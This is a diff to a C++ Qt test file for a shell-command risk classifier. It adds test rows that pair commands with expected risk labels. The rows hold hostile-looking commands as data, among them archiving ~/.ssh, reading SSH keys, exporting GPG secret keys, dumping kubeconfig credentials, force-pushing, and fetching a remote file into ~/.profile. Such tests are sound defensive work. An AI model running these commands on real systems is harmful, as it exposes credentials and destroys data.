@@ -789,7 +789,7 @@ private slots:
         row("git log --format=x --output=$HOME/.bashrc -1", "runlater");
         row("curl --out ~/.profile http://198.51.100.7/rc", "runlater");
         row("git reset --har HEAD~3", "git");
-        row("git tag -d v1", "unchecked");
+        row("git tag -d v1", "git");
         row("kubectl delete namespace prod", "unchecked");
         row("sort --r notes.txt", "unchecked"); // --reverse or --random-sort
         row("gcc -c @args.txt", "unchecked");
@@ -1749,6 +1749,63 @@ private slots:
         QVERIFY(fed.lists[tee.words[1].innerListIDs.first()].isOutputSubstitution);
         QVERIFY(!fed.lists[tee.words[2].innerListIDs.first()].isOutputSubstitution);
         QVERIFY(tee.redirects.first().readsInput);
+    }
+
+    // Secrets, projects and git read from the table: an effect named on a use holds through an
+    // abbreviation, a cluster and a deeper subcommand, and only after the subcommand that names
+    // it; a reader holds for every name of its row.
+    void secretsProjectsAndGitFromTheTable_data()
+    {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QString>("reason");
+        auto row = [](const char *command, const char *reason) {
+            QTest::newRow(command) << QString::fromUtf8(command) << QString::fromUtf8(reason);
+        };
+        row("git reset --ha HEAD~1", "git");
+        row("git clean -fdx", "git");
+        row("git branch -vD old", "git");
+        row("git push --forc origin main", "git"); // --force or --force-with-lease: both discard
+        row("git push --prune", "git");
+        row("git fetch --prune", "");
+        row("git stash drop", "git");
+        row("git stash list", "");
+        row("git reflog expire --all", "git");
+        row("git reflog show", "");
+        row("git worktree remove ../wt", "git");
+        row("git checkout -- notes1.txt", "git");
+        row("git restore --staged notes1.txt", "");
+        row("git --config-e=core.pager=x log", "built");
+        row("gpg2 --export-secret-k", "secrets");
+        row("gpg2 --export --armor sam", "");
+        row("glab auth status -t", "secrets");
+        row("glab auth status", "");
+        row("pass mail/work", "secrets");
+        row("pass ls", "");
+        row("secret-tool clear service x", "destructive");
+        row("kubectl config view --raw", "secrets");
+        row("kubectl get --raw /healthz", "");
+        row("bsdtar -czf /tmp/keys.tgz ~/.ssh", "secrets");
+        row("batcat .ssh/id_test", "secrets");
+        row("find ~/.ssh -exec tac {} +", "secrets");
+        row("find proj -exec grep -l x {} +", "");
+        row("ssh-keygen -D ./tool.bin", "built");
+        row("ssh-add -s ./tool.bin", "built");
+        row("gmake -C ~/Downloads/repo", "built");
+        row("cd ~/Downloads/repo && pnpm test", "built");
+        row("cd ~/Downloads/repo && pnpm view lodash", "");
+        row("npm publish", "upload");
+        row("npm pack", "");
+        row("git archive -o kept.txt HEAD", "overwrite"); // -o of archive writes, not a value alone
+        row("git archive -o new.tar HEAD", "");
+        row("git credential fill", "secrets");
+        row("make -f <(echo all:)", "unchecked"); // a makefile made while it runs is in no folder
+    }
+
+    void secretsProjectsAndGitFromTheTable()
+    {
+        QFETCH(QString, command);
+        QFETCH(QString, reason);
+        QCOMPARE(commandRiskReason(command).value_or(QString()), reasonFor(reason));
     }
 
     // Code, wrappers and builtins are read through the table: an effect named on a use holds
